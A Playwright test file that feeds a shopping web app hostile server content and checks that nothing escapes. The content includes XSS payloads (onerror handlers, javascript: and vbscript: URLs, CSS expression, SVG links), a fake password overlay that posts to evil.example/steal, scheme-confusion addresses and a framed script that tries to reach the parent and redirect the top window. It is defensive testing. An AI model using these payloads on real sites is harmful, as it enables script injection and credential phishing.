/**
 * Hostile server content against the built app: a topic page with an image map, an overlay and
 * script-bearing styles; advertisement addresses that a frame would resolve against the app's
 * own origin; a store too full for what the server sends. Nothing may leave the app, cover its
 * back control, or reach its document.
 */
import { expect, test, type Locator, type Page, type Request } from '@playwright/test'
import { APP_PORTS, MOCK_PORTS } from '../mock-backend/ports'
import { HOME_TAB, START_UP_PAGE, TOPIC_PAGE, mock, navigate, stack, startAsConsentedUser } from './support/app'
import { account } from './support/account'

const AD_WEB_PAGE = 'pages/startUp/adWeb'
const APP_ORIGIN = `http://127.0.0.1:${APP_PORTS.preview}`
const STATIC = `http://127.0.0.1:${MOCK_PORTS.groups[2][0]}/mock-static`
/** Where hostile content points; the route below answers it, so that a request would be seen. */
const EVIL = 'https://evil.example'
const SCREENS = 'test-results/screens'

const TOPIC_PATH = '/yii/web/index.php?r=home/purchase-api/get-topic-pages'
const AD_PATH = '/yii/web/index.php?r=home/purchase-api/get-app-ad'

/** Scripts a fault of the mock back end (mock-backend/README.md). */
async function scriptFault(fault: { path: string; kind: string; status?: number; delayMs?: number; body?: unknown }): Promise<void> {
  const response = await fetch(`http://127.0.0.1:${MOCK_PORTS.control}/__mock/fault`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ times: 'always', ...fault }),
  })
  expect(response.ok).toBe(true)
}

/** Scripts a reply of the mock back end: its `body` is what the app receives. */
const scriptReply = (path: string, body: unknown) => scriptFault({ path, kind: 'reply', body })

interface Watch {
  /** Requests to anywhere but the app and the mock back end. */
  outside: string[]
  /** Main-frame navigations away from the app. */
  left: string[]
  /** Uncaught errors and unhandled rejections of the app. */
  errors: string[]
  dialogs: string[]
  popups: number
}

async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { outside: [], left: [], errors: [], dialogs: [], popups: 0 }
  await page.context().route(`${EVIL}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>evil</p>' }))
  page.on('request', (request: Request) => {
    const url = new URL(request.url())
    if (url.protocol !== 'data:' && url.hostname !== '127.0.0.1' && !request.url().startsWith('http://hostile.example/')) seen.outside.push(request.url())
  })
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame() && !frame.url().startsWith(APP_ORIGIN)) seen.left.push(frame.url())
  })
  page.on('pageerror', (err) => seen.errors.push(err.message))
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message())
    void dialog.dismiss()
  })
  page.context().on('page', () => (seen.popups += 1))
  return seen
}

function expectNothingEscaped(seen: Watch): void {
  expect(seen).toEqual({ outside: [], left: [], errors: [], dialogs: [], popups: 0 })
}

/** Whether whatever is drawn at the centre of the locator's box belongs to it. */
async function drawnOnTop(page: Page, selector: string): Promise<boolean> {
  return page.evaluate((sel) => {
    const target = [...document.querySelectorAll(sel)].find((el) => (el as HTMLElement).offsetParent !== null || el.getClientRects().length > 0)
    if (!target) return false
    const box = target.getBoundingClientRect()
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)
    return !!hit && (target === hit || target.contains(hit))
  }, selector)
}

const pwned = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned ?? document.body.dataset.pwned ?? null)

const topic = (page: Page) => page.locator(`[data-page="${TOPIC_PAGE}"]`)
const TOPIC_BACK = `[data-page="${TOPIC_PAGE}"] .page-header .page-header__side--left`
const LOADER_BACK = `[data-page="${TOPIC_PAGE}"] [data-testid="middle-page-loading"] .back-bar__back`

test.beforeEach(() => mock.reset())
test.afterAll(() => mock.reset())

test.describe('a hostile topic page', () => {
  const HOSTILE_TOPIC =
    '<h3>春日特卖</h3>' +
    // An image map whose area covers the picture and points out of the app.
    `<img id="mapped" src="${STATIC}/topic-sakura-banner.png" usemap="#sale" width="375" height="180">` +
    `<map name="sale"><area shape="rect" coords="0,0,2000,2000" href="${EVIL}/phish" target="_top"></map>` +
    // An overlay over the whole screen, above the app's bars, with a fake password prompt.
    '<div class="van-overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">' +
    `登录已失效，请输入密码<form action="${EVIL}/steal"><input name="pw"><button>确定</button></form></div>` +
    '<div style="position:absolute;top:0;left:0;width:100%;height:120px;background:#f00">顶部</div>' +
    // Styles and attributes that would run or fetch.
    `<p style="color:#e4393c;background:url(javascript:window.__pwned=1);width:expression(alert(1))">限时折扣</p>` +
    `<p style="background-image:url('${EVIL}/x.png'), url(javascript:alert(1))">背景</p>` +
    '<img src="x" onerror="window.__pwned=1">' +
    `<svg width="100" height="40"><a xlink:href="javascript:window.__pwned=1"><text x="0" y="20">点我</text></a></svg>` +
    `<img src="${STATIC}/topic-sakura-footer.png" srcset="${EVIL}/track.png 1x">` +
    `<p><a id="outside" href="${EVIL}/a" target="_blank">外部链接</a> <a id="mine" href="/pages/tabar/user">我的</a></p>`

  test('shows its text, but no tap leaves the app, nothing covers the back control, no script runs', async ({ page }) => {
    const seen = await watch(page)
    await scriptReply(TOPIC_PATH, { code: 0, message: '', data: { title: '春日特卖', content: HOSTILE_TOPIC } })
    await startAsConsentedUser(page)
    await navigate(page, 'open', `/${TOPIC_PAGE}?id=1001`)
    await expect(topic(page).getByTestId('topic-content')).toContainText('限时折扣')
    await page.screenshot({ path: `${SCREENS}/hostile-topic.png`, animations: 'disabled' })

    expect(await drawnOnTop(page, TOPIC_BACK)).toBe(true)
    // Scrolled under the bar, the would-be overlay still stays below it.
    await topic(page).getByText('登录已失效').evaluate((el) => el.scrollIntoView({ block: 'start' }))
    expect(await drawnOnTop(page, TOPIC_BACK)).toBe(true)
    await topic(page).locator('#mapped').evaluate((el) => el.scrollIntoView({ block: 'center' }))
    expect(await topic(page).locator('map, area, form, input, [usemap], [srcset], [href]').count()).toBe(0)

    // The picture of the image map and the outside link: both inert.
    await topic(page).locator('#mapped').click()
    await topic(page).locator('#outside').click()
    await page.waitForTimeout(300)
    expect(await stack(page)).toEqual([HOME_TAB, TOPIC_PAGE])
    expect(await pwned(page)).toBeNull()

    // An app link opens through the app's link rules.
    await topic(page).locator('#mine').click()
    // The signed-out me tab may hand over to the sign-in page over it meanwhile.
    await expect.poll(async () => (await stack(page))[0]).toBe('pages/tabar/user')
    expectNothingEscaped(seen)
  })

  const FAILURES = [
    { name: 'an HTTP failure', fault: { kind: 'status', status: 500 } },
    { name: 'a refusal code', fault: { kind: 'reply', body: { code: 1, message: '专题不存在或已下线' } } },
    { name: 'no reply yet', fault: { kind: 'delay', delayMs: 30_000 } },
  ] as const
  for (const { name, fault } of FAILURES) {
    test(`after ${name} the loader stays, and its back controls stay on top and go back`, async ({ page }) => {
      const seen = await watch(page)
      await page.setViewportSize({ width: 390, height: 844 })
      await startAsConsentedUser(page, '/?devPlatform=ios&devModel=iPhone15,2')
      await scriptFault({ path: TOPIC_PATH, ...fault })
      await navigate(page, 'open', `/${TOPIC_PAGE}?id=1001`)
      await expect(topic(page).getByTestId('middle-page-loading')).toBeVisible()
      // Past the request engine's retries and any busy indicator of its own.
      await page.waitForTimeout(1500)
      await page.screenshot({ path: `${SCREENS}/topic-failed.png`, animations: 'disabled' })
      for (const back of [TOPIC_BACK, LOADER_BACK]) {
        await expect(page.locator(back)).toBeVisible()
        expect(await drawnOnTop(page, back)).toBe(true)
      }
      await expect(topic(page).getByTestId('middle-page-loading')).toBeVisible()
      await page.locator(LOADER_BACK).click()
      await expect.poll(() => stack(page)).toEqual([HOME_TAB])
      expect(seen.errors).toEqual([])
    })
  }
})

test.describe('a hostile advertisement address', () => {
  /** Opens the advertisement page as a tapped splash advertisement of the back end would. */
  async function openAdvertisement(page: Page, address: string): Promise<void> {
    await scriptReply(AD_PATH, {
      code: 0,
      message: '',
      data: { imgUrl: `${STATIC}/splash-spring-sale.svg`, intervalTime: 600, url: `/${AD_WEB_PAGE}?url=${encodeURIComponent(address)}`, type: 2 },
    })
    await page.goto('/')
    await page.getByTestId('consent-accept').click()
    await page.getByTestId('splash-ad').click()
    await expect.poll(() => stack(page)).toEqual([START_UP_PAGE, AD_WEB_PAGE])
  }

  // Each would be resolved by a frame against the app's own origin, or is the app's origin.
  const REFUSED = [
    'http:evil.example/x',
    'HTTP:evil.example/x',
    '%68ttp:evil.example/x',
    ' http:evil.example/x',
    'http:/evil.example/x',
    '//evil.example/x',
    `${APP_ORIGIN}/index.html`,
    'javascript:parent.document.body.dataset.pwned=1',
  ]
  for (const address of REFUSED) {
    test(`${JSON.stringify(address)} is not framed`, async ({ page }) => {
      const seen = await watch(page)
      await openAdvertisement(page, address)
      await page.waitForTimeout(300)
      expect(await page.locator('iframe').count()).toBe(0)
      expect(await pwned(page)).toBeNull()
      await page.getByTestId('ad-web-back').click()
      await expect.poll(() => stack(page)).toEqual([HOME_TAB])
      expectNothingEscaped(seen)
    })
  }

  test('a foreign page is framed as parsed and can neither reach the app nor take it away', async ({ page }) => {
    const seen = await watch(page)
    await page.context().route('http://hostile.example/**', (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html',
        body:
          '<p>ad</p><script>' +
          'try { parent.document.body.dataset.pwned = "parent" } catch (e) {}' +
          'try { top.location.href = "https://evil.example/top" } catch (e) {}' +
          'try { window.open("https://evil.example/popup") } catch (e) {}' +
          '</script>',
      }),
    )
    await openAdvertisement(page, 'HTTP://Hostile.Example/ad?q=日本')
    const frame = page.getByTestId('ad-web-view')
    await expect(frame).toHaveAttribute('src', 'http://hostile.example/ad?q=%E6%97%A5%E6%9C%AC')
    await expect(page.frameLocator('[data-testid="ad-web-view"]').locator('p')).toHaveText('ad')
    await page.screenshot({ path: `${SCREENS}/ad-web.png`, animations: 'disabled' })
    await page.waitForTimeout(500)
    expect(await pwned(page)).toBeNull()
    expect(await stack(page)).toEqual([START_UP_PAGE, AD_WEB_PAGE])
    expect(await drawnOnTop(page, '[data-testid="ad-web-back"]')).toBe(true)
    expectNothingEscaped(seen)
  })
})

test.describe('server links that would hand a web page a hostile address', () => {
  const IN_APP_WEB_PAGE = 'pages/index/searchfor/diyWeb'
  const SHOP_TAB = 'pages/shopping/shoppingindex'
  const SITE_PAGE = 'pages/shopping/shopDiy'
  const SIGN_IN = 'pages/public/otherlogin'
  const LIN_TOKEN = '9f2c7a1e4b8d4c0e9a6f3b2d1c0e8a7f'
  const PAGE_INFO_PATH = '/yii/web/index.php?r=home/purchase-api/get-app-page-info'
  const ICONS_PATH = '/yii/web/index.php?r=home/purchase-api/purchase-direct-web-list'
  const SITE_PAGE_PATH = '/yii/web/index.php?r=home/purchase-api/get-through-page-info'
  const SCRIPT = 'parent.document.body.dataset.pwned=1'

  // App paths of the two web pages with addresses that page would refuse, written as a server may write them.
  const HOSTILE_LINKS = [
    `/${IN_APP_WEB_PAGE}?url=javascript:${SCRIPT}`,
    `/${IN_APP_WEB_PAGE}?url=${encodeURIComponent(`JAVASCRIPT:${SCRIPT}`)}`,
    `/${IN_APP_WEB_PAGE}?url=http:evil.example/x`,
    `/${IN_APP_WEB_PAGE}?url=%20java%09script:alert(1)`,
    `/${IN_APP_WEB_PAGE}?url=vbscript:msgbox(1)`,
    `${AD_WEB_PAGE}?url=${encodeURIComponent('http:evil.example/x')}`,
    `/${AD_WEB_PAGE}?url=${encodeURIComponent(`data:text/html,<script>${SCRIPT}</script>`)}`,
    `/${AD_WEB_PAGE}?url=//evil.example/x`,
  ]
  /** A foreign page the same links may open: it shows in the in-app web page. */
  const FINE_LINK = `/${IN_APP_WEB_PAGE}?url=${encodeURIComponent('http://hostile.example/fine')}`

  const grid = (urls: string[]) => ({
    page_type: 'imageTextGrid',
    page_data: { Params: { ShowType: 1, Title: '', RowNum: 4, GridInfo: urls.map((Url, i) => ({ Title: `链接${i + 1}`, ImageSrc: `${STATIC}/nav-mercari.svg`, Url })) }, Style: {} },
  })

  async function signedInWatch(page: Page): Promise<Watch> {
    // Only in the app's own document: a framed page of an opaque origin has no storage to write.
    await page.addInitScript((token) => {
      if (window === window.top && !localStorage.getItem('kv:daigoutoken')) localStorage.setItem('kv:daigoutoken', JSON.stringify({ v: token }))
    }, LIN_TOKEN)
    await page.setViewportSize({ width: 390, height: 844 })
    const seen = await watch(page)
    await page.context().route('http://hostile.example/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>fine</p>' }))
    return seen
  }

  /** Taps each hostile control: each is ignored (the link routines log it), and nothing opens. */
  async function tapEach(page: Page, control: (index: number) => Locator, opened: string[]): Promise<void> {
    for (const [index, link] of HOSTILE_LINKS.entries()) {
      await test.step(link, async () => {
        const ignored = page.waitForEvent('console', { predicate: (message) => message.text().includes('链接已忽略'), timeout: 5_000 })
        await control(index).click()
        await ignored
        await page.waitForTimeout(100)
        expect(await stack(page)).toEqual(opened)
        expect(await page.locator('iframe').count()).toBe(0)
      })
    }
  }

  /** The last control holds the fine link: it opens the in-app web page, which shows the page. */
  async function tapFine(page: Page, control: Locator, opened: string[]): Promise<void> {
    await control.click()
    await expect.poll(() => stack(page)).toEqual([...opened, IN_APP_WEB_PAGE])
    await expect(page.frameLocator(`[data-page="${IN_APP_WEB_PAGE}"] iframe`).locator('p')).toHaveText('fine')
  }

  test('the home tab\'s blocks', async ({ page }) => {
    const seen = await signedInWatch(page)
    await scriptReply(PAGE_INFO_PATH, { code: 0, message: '', data: [grid([...HOSTILE_LINKS, FINE_LINK])] })
    await startAsConsentedUser(page)
    const tiles = page.locator(`[data-page="${HOME_TAB}"] [data-block="imageTextGrid"]`).first().locator('.navigation__item')
    await expect(tiles).toHaveCount(HOSTILE_LINKS.length + 1)
    await tapEach(page, (i) => tiles.nth(i), [HOME_TAB])
    await tapFine(page, tiles.last(), [HOME_TAB])
    expect(await pwned(page)).toBeNull()
    expectNothingEscaped(seen)
  })

  test("the shop tab's site icons and a site's template page", async ({ page }) => {
    const seen = await signedInWatch(page)
    await scriptReply(ICONS_PATH, { code: 0, message: '', data: [...HOSTILE_LINKS, FINE_LINK].map((href) => ({ img: `${STATIC}/nav-mercari.svg`, href, linkType: 2 })) })
    await scriptReply(SITE_PAGE_PATH, { code: 0, message: '', data: { list: [grid([...HOSTILE_LINKS, FINE_LINK])], logo: '', type: 1 } })
    await startAsConsentedUser(page)
    await navigate(page, 'switchTab', `/${SHOP_TAB}`)
    const icons = page.locator(`[data-page="${SHOP_TAB}"]`).getByTestId('shop-icons').getByRole('button')
    await expect(icons).toHaveCount(HOSTILE_LINKS.length + 1)
    await tapEach(page, (i) => icons.nth(i), [SHOP_TAB])
    await tapFine(page, icons.last(), [SHOP_TAB])

    await navigate(page, 'switchTab', `/${SHOP_TAB}`)
    await navigate(page, 'open', `/${SITE_PAGE}?webId=28`)
    const tiles = page.locator(`[data-page="${SITE_PAGE}"] [data-block="imageTextGrid"] .navigation__item`)
    await expect(tiles).toHaveCount(HOSTILE_LINKS.length + 1)
    await tapEach(page, (i) => tiles.nth(i), [SHOP_TAB, SITE_PAGE])
    await tapFine(page, tiles.last(), [SHOP_TAB, SITE_PAGE])
    expect(await pwned(page)).toBeNull()
    expectNothingEscaped(seen)
  })

  test("a sign-in's return to a web page with a hostile address goes to the home tab", async ({ page }) => {
    const seen = await watch(page)
    await account.setPassword('13800138000', 'Lin123456')
    await startAsConsentedUser(page)
    for (const link of [HOSTILE_LINKS[0], HOSTILE_LINKS[5]]) {
      await navigate(page, 'open', `/${SIGN_IN}?type=2&from=${encodeURIComponent(link)}`)
      const signIn = page.locator(`[data-page="${SIGN_IN}"]`)
      await signIn.getByTestId('switch-account').click()
      await signIn.getByTestId('username-input').fill('13800138000')
      await signIn.getByTestId('password-input').fill('Lin123456')
      await signIn.getByTestId('agreement-box').click()
      await signIn.getByTestId('sign-in-submit').click()
      await expect.poll(() => stack(page)).toEqual([HOME_TAB])
      expect(await page.locator('iframe').count()).toBe(0)
      await page.evaluate(() => localStorage.removeItem('kv:daigoutoken'))
    }
    expect(await pwned(page)).toBeNull()
    expectNothingEscaped(seen)
  })
})

test.describe('a store that cannot take what the server sends', () => {
  test('a full store and a 6 MB advertisement reply: the app starts, and nothing escapes as an error', async ({ page }) => {
    const seen = await watch(page)
    await scriptReply(AD_PATH, { code: 0, message: '', data: { imgUrl: `${STATIC}/splash-spring-sale.svg`, intervalTime: 600, blob: 'x'.repeat(6 * 1024 * 1024) } })
    await page.addInitScript(() => {
      // Other keys take all the room there is, once.
      if (localStorage.getItem('filler:0') !== null) return
      let size = 1024 * 1024
      for (let i = 0; size >= 16; i++) {
        try {
          localStorage.setItem(`filler:${i}`, 'x'.repeat(size))
        } catch {
          size = Math.floor(size / 2)
        }
      }
    })
    await page.goto('/')
    await page.getByTestId('consent-accept').click()
    await expect(page.getByTestId('splash-ad')).toBeVisible()
    await expect.poll(() => stack(page), { timeout: 10_000 }).toEqual([HOME_TAB])
    await expect(page.getByTestId('bottom-tab-bar')).toBeVisible()
    expectNothingEscaped(seen)
  })
})
